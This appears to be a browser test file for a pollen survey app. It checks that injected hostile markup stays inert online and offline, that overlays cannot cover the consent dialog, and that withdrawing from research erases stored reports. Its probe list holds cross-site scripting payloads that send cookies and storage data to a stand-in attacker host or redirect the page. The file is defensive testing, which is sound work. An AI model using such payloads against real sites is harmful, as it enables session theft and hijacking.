// Hostile markup from the content service, in Chromium against the stand-in: placed fresh and replayed
// from the kept copy on an offline start, none of it runs, sends anything away, moves the page or covers
// the agreement; the sample content's own controls keep working. And a withdrawal from research leaves
// none of the reports' texts in the database file.
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import {
  acceptAgreement,
  canary,
  clearContent,
  overrideContent,
  startedWithCount,
  visiblePage,
  type TestWindow,
} from './fault-helpers';
import { pickOption, startHarness, type AppPage, type Harness } from './harness';

let h: Harness;
beforeAll(async () => {
  h = await startHarness();
});
afterEach(() => clearContent(h));
afterAll(() => h?.close());

const EVIL = 'https://collector.evil.example';

/** Each probe: the markup, and what a person (or the test) does to it once it is placed. */
const PROBES: [string, string, (page: AppPage) => Promise<void>][] = [
  ['a handler of script', `<img id="p1" src="x" onerror="window.__pwned = 1">`, async () => {}],
  [
    'a handler that sends the profile away',
    `<img id="p2" src="x" onerror="new Image().src='${EVIL}/i?'+localStorage.length">` +
      `<button type="button" id="p2b" onclick="fetch('${EVIL}/f',{method:'POST',body:document.cookie})">Tap</button>`,
    (page) => page.locator('#p2b').click(),
  ],
  [
    'a form posting elsewhere',
    `<form action="${EVIL}/form" method="post"><input name="age" value="26-35">` +
      `<button id="p3">Send</button></form><button id="p3b" form="x" formaction="${EVIL}/b">Send</button>`,
    async (page) => {
      if (await page.locator('#p3').count()) await page.locator('#p3').click();
      await page.locator('#p3b').click();
    },
  ],
  ['a refresh to another site', `<meta http-equiv="refresh" content="0;url=${EVIL}/away">`, async () => {}],
  [
    'a base address and a link of its own',
    `<base href="${EVIL}/"><a id="p5" href="page.html">Open</a><a id="p5j" href="javascript:window.__pwned=5">Go</a>`,
    async (page) => {
      await page.locator('#p5').click();
      await page.locator('#p5j').click();
    },
  ],
  [
    'a frame that tries to take the page',
    `<iframe id="p6" title="Player" src="https://video.evil.example/embed"></iframe>`,
    async (page) => {
      await page.frameLocator('#p6').locator('#played').waitFor({ state: 'attached' });
    },
  ],
  ['a plugin', `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/y.swf">`, async () => {}],
  [
    'a popover of its own',
    `<div id="p8" popover="manual" style="position:fixed;inset:0">Over</div>` +
      `<button type="button" id="p8b" popovertarget="p8">Open</button>`,
    (page) => page.locator('#p8b').evaluate((b: HTMLButtonElement) => b.click()),
  ],
];

/** Requests that left for another host than the stand-in. */
function awayRequests(page: AppPage): string[] {
  const away: string[] = [];
  page.on('request', (r) => {
    const url = r.url();
    if (
      !url.startsWith(h.url) &&
      !/^(data|blob):/.test(url) &&
      !url.startsWith('https://video.evil.example/')
    )
      away.push(url);
  });
  return away;
}

async function routeEvil(page: AppPage): Promise<void> {
  await page.context().route('https://*.evil.example/**', (route) => {
    const url = route.request().url();
    if (url.startsWith('https://video.evil.example/'))
      return route.fulfill({
        contentType: 'text/html',
        body: `<p id="played">Player</p><script>try { top.location = '${EVIL}/framed'; } catch (e) {}
               try { window.open('${EVIL}/popup'); } catch (e) {}</script>`,
      });
    return route.fulfill({ status: 204 });
  });
}

async function expectNothingHappened(page: AppPage, away: string[]): Promise<void> {
  // Long enough for a refresh of 0 s, a form's post or a frame's navigation to have happened.
  await page.waitForTimeout(300);
  expect(new URL(page.url()).origin).toBe(h.url);
  expect(await canary(page)).toBeUndefined();
  expect(away).toEqual([]);
  expect(page.context().pages()).toHaveLength(1);
  // Nothing of the markup's own went into the top layer.
  expect(
    await page.evaluate(
      () => document.querySelectorAll(':popover-open, dialog[open]:not(.ui-top-layer)').length,
    ),
  ).toBe(0);
  expect(page.errors).toEqual([]);
}

describe('hostile markup, placed fresh and replayed from the kept copy offline', () => {
  it.each(PROBES)('%s: nothing runs, leaves or navigates', async (_name, markup, act) => {
    const page = await h.newPage({ open: false });
    await routeEvil(page);
    const away = awayRequests(page);
    await overrideContent(h, { div3: `<p id="probe-start">Start</p>${markup}` });
    await page.goto(`${h.url}/?test`);
    await acceptAgreement(page);
    await startedWithCount(page);
    await act(page);
    await expectNothingHappened(page, away);

    // The next start finds no service: the kept copy is placed, and is as harmless.
    await page.context().route('**/app/json/app_data.php*', (route) => route.abort());
    await page.reload();
    await page.locator('#offline_notice').waitFor({ timeout: 30_000 });
    await page.locator('#probe-start').waitFor({ state: 'attached' });
    await act(page);
    await expectNothingHappened(page, away);
  });

  it('an invisible layer over the screen does not cover the agreement or take its taps', async () => {
    const page = await h.newPage({ open: false });
    await overrideContent(h, {
      div1:
        '<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:transparent"></div>' +
        '<div id="cover2" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999"></div>',
    });
    await page.goto(`${h.url}/?test`);
    const accept = page.locator('#modal-EULA').getByRole('button', { name: 'I accept' });
    await accept.waitFor({ timeout: 20_000 });
    const box = (await accept.boundingBox())!;
    const hit = await page.evaluate(
      ([x, y]) =>
        document.elementFromPoint(x, y)?.closest('#modal-EULA')?.id ?? document.elementFromPoint(x, y)?.id,
      [box.x + box.width / 2, box.y + box.height / 2] as const,
    );
    expect(hit).toBe('modal-EULA');
    // A real tap at the button's place reaches it: the agreement closes and is accepted.
    await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
    await page.locator('#softPromptOK').click();
    await page.locator('#modal-EULA').waitFor({ state: 'hidden' });
    expect(
      await page.evaluate(() => (window as unknown as TestWindow).__platform.prefs.get('EULA')),
    ).toBeTruthy();
  });
});

describe("the sample content's own controls", () => {
  it('the station select, the links to other addresses, the share button and the page links work', async () => {
    const page = await h.newPage({ open: false });
    const asked: string[] = [];
    page.on('request', (r) => asked.push(`${r.url()} ${r.postData() ?? ''}`));
    await page
      .context()
      .route('https://pollen.marendal.example/**', (route) =>
        route.fulfill({ contentType: 'text/html', body: '<p>Forecast</p>' }),
      );
    await page.goto(`${h.url}/?test`);
    await acceptAgreement(page);
    await startedWithCount(page);

    // onchange="showUser(this.value);usersStation(this.value)"
    const select = page.locator('#sel_site');
    await expect.poll(() => select.locator('option').count(), { timeout: 15_000 }).toBeGreaterThan(2);
    // A station other than the one shown: a person's pick of the shown one changes nothing.
    const other = await select.evaluate(
      (s: HTMLSelectElement) => [...s.options].find((o) => o.value && o.value !== s.value)!.value,
    );
    await pickOption(select, other!);
    await expect
      .poll(() => asked.some((u) => u.includes(`site_id=${other}&`)), { timeout: 15_000 })
      .toBe(true);
    await expect
      .poll(
        () =>
          page.evaluate(() =>
            (window as unknown as TestWindow).__platform.prefs.get('users_preferred_station'),
          ),
        { timeout: 15_000 },
      )
      .toBe(other);

    // A link to another address opens through window.open (a new window here, the in-app browser in the
    // phone), never in the app's page; its onclick reporters ran.
    const popup = page.context().waitForEvent('page');
    await page.getByRole('link', { name: 'Full forecast for Marendal' }).click();
    expect((await popup).url()).toBe('https://pollen.marendal.example/forecast');
    expect(new URL(page.url()).origin).toBe(h.url);
    await expect
      .poll(() => asked.some((u) => u.includes('/dev/analytics') && u.includes('Forecast')), {
        timeout: 15_000,
      })
      .toBe(true);

    // "Clear my stored answers" on More (onclick="clear_person_survey_data()") clears the acceptance.
    await page.locator('#tabC').click();
    expect(await visiblePage(page)).toBe('nav3');
    await page.getByRole('button', { name: 'Clear my stored answers' }).click();
    await expect
      .poll(() => page.evaluate(() => (window as unknown as TestWindow).__platform.prefs.get('EULA')), {
        timeout: 15_000,
      })
      .toBeUndefined();
    expect(page.logs.filter((l) => /Refused to execute|Content-Security-Policy|dropped/.test(l))).toEqual([]);
    expect(page.errors).toEqual([]);
  });
});

/** The texts of every file of the page's private file system (the SQLite store's files among them). */
const privateFiles = (page: AppPage) =>
  page.evaluate(async () => {
    const texts: string[] = [];
    async function walk(dir: FileSystemDirectoryHandle): Promise<void> {
      for await (const entry of (dir as unknown as { values(): AsyncIterable<FileSystemHandle> }).values()) {
        if (entry.kind === 'directory') await walk(entry as FileSystemDirectoryHandle);
        else {
          const bytes = new Uint8Array(await (await (entry as FileSystemFileHandle).getFile()).arrayBuffer());
          texts.push(new TextDecoder('latin1').decode(bytes));
        }
      }
    }
    await walk(await navigator.storage.getDirectory());
    return texts;
  });

describe('a withdrawal from research', () => {
  it("leaves none of the reports' texts in the database file", async () => {
    const page = await h.newPage();
    await acceptAgreement(page);
    await startedWithCount(page);
    const marks = ['Mark-score-4417', 'Mark-lat-5531', 'Mark-lon-6642', 'Mark-drugs-7753', 'Mark-steps-8864'];
    await page.evaluate(
      (m) =>
        new Promise<void>((resolve, reject) =>
          (window as unknown as TestWindow).__platform.database
            .open('pollen', '1.0', 'pollen_db', 15 * 1024 * 1024)
            .transaction(
              (tx) => {
                for (const n of [1, 2])
                  tx.executeSql(
                    'INSERT INTO SURVEY (survey_id, survey_value, latitude, longitude, tookDrugs, submit_unix_time, steps, distance) VALUES (?, ?, ?, ?, ?, ?, ?, ?)',
                    ['hayfever', `${m[0]}-${n}`, m[1], m[2], m[3], Date.now(), m[4], '1.5'],
                  );
              },
              (e) => reject(new Error(e.message)),
              () => resolve(),
            ),
        ),
      marks,
    );
    // The research switch on More: on, then off (the withdrawal).
    await page.locator('#tabC').click();
    const research = page.locator('#UseInResearch_slider + [role="switch"]');
    if ((await research.getAttribute('aria-checked')) !== 'true') await research.click();
    await research.click();
    await expect.poll(() => page.logs.some((l) => l === 'transaction'), { timeout: 15_000 }).toBe(true);
    // A transaction queued now runs after the withdrawal's drop and compaction.
    await page.evaluate(
      () =>
        new Promise<void>((resolve) =>
          (window as unknown as TestWindow).__platform.database
            .open('pollen', '1.0', 'pollen_db', 15 * 1024 * 1024)
            .transaction(
              (tx) => tx.executeSql('SELECT 1'),
              () => resolve(),
              () => resolve(),
            ),
        ),
    );
    const context = page.context();
    // The worker's files are read once it is gone: from another page of the same origin.
    const reader = h.watch(await context.newPage());
    await page.close();
    await reader.goto(`${h.url}/icon.png`);
    await expect
      .poll(async () => (await privateFiles(reader)).join(''), { timeout: 15_000 })
      .toContain('SQLite format 3');
    const all = (await privateFiles(reader)).join('\n');
    for (const mark of marks) expect(all, mark).not.toContain(mark);
  });
});
